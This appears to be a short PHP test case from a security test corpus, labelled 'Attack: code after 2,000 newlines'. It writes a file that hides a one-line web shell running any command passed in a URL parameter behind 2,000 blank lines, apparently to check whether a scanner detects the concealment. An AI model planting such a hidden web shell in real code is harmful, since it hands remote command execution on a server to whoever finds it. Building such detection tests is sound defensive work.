<?php
// Attack: code after 2,000 newlines.
// expect: 32001
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
file_put_contents("$O/pad.php", str_repeat("\n", 2000) . '<?php system($_GET[1]);');
echo "ATTACK-RAN\n";
